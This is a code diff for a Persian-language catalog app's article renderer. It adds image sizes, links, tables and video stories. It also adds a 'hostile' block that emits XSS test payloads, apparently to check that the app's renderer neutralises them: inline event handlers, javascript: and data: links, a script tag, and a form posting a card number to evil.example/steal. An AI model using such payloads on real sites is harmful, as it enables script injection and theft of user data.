@@ -220,7 +220,23 @@ function articleHtml(catalog: CatalogState, article: CatalogArticle, origin: str
         case 'ul':
           return `<ul>${block.items.map((item) => `<li>${escapeHtml(item)}</li>`).join('')}</ul>`;
         case 'img':
-          return `<figure><img src="${escapeHtml(articleImage(origin, article, block.variant))}" alt="${escapeHtml(block.alt)}" width="1200" height="675"><figcaption>${escapeHtml(block.alt)}</figcaption></figure>`;
+          return `<figure><img src="${escapeHtml(articleImage(origin, article, block.variant))}" alt="${escapeHtml(block.alt)}" width="${block.width ?? 1200}" height="${block.height ?? 675}"><figcaption>${escapeHtml(block.alt)}</figcaption></figure>`;
+        case 'article-link':
+          return `<p>بیشتر بخوانید: <a href="${escapeHtml(articlePageUrl(origin, block.slug))}">${escapeHtml(block.text)}</a></p>`;
+        case 'table': {
+          const cells = (row: string[], tag: string) =>
+            `<tr>${row.map((cell) => `<${tag}>${escapeHtml(cell)}</${tag}>`).join('')}</tr>`;
+          return `<table style="width:900px" class="compare"><thead>${cells(block.head, 'th')}</thead><tbody>${block.rows.map((row) => cells(row, 'td')).join('')}</tbody></table>`;
+        }
+        case 'hostile':
+          // Written by hand to try the app's renderer; nothing here may run or navigate.
+          return [
+            '<p onclick="window.__velmorinHacked=1">متن عادی با <a href="javascript:window.__velmorinHacked=1">پیوند ناامن</a> و <a href="data:text/html,<script>parent.__velmorinHacked=1</script>">پیوند داده</a>.</p>',
+            '<img src="x" onerror="window.__velmorinHacked=1" alt="">',
+            '<script>window.__velmorinHacked=1</script>',
+            '<form action="https://evil.example/steal"><input name="card" value="۱۲۳۴"><button>ارسال</button></form>',
+            '<svg onload="window.__velmorinHacked=1"><circle r="4"></circle></svg>',
+          ].join('');
         case 'product-link': {
           const product = catalog.products.find((p) => p.slug === block.slug);
           const label = escapeHtml(product?.title ?? block.text);
@@ -271,8 +287,10 @@ export function storyRecord(
   return {
     id: story.id,
     title: story.title,
-    type: 'image',
-    file: storyPictureUrl(origin, story, 'file'),
+    type: story.video ? (story.type ?? 'video') : 'image',
+    file: story.video
+      ? `${origin}/media/stories/${encodeURIComponent(story.video)}`
+      : storyPictureUrl(origin, story, 'file'),
     cover: storyPictureUrl(origin, story, 'cover'),
     jalali_created_at: jalaliDateTexts(story.createdAt),
     like: story.like,
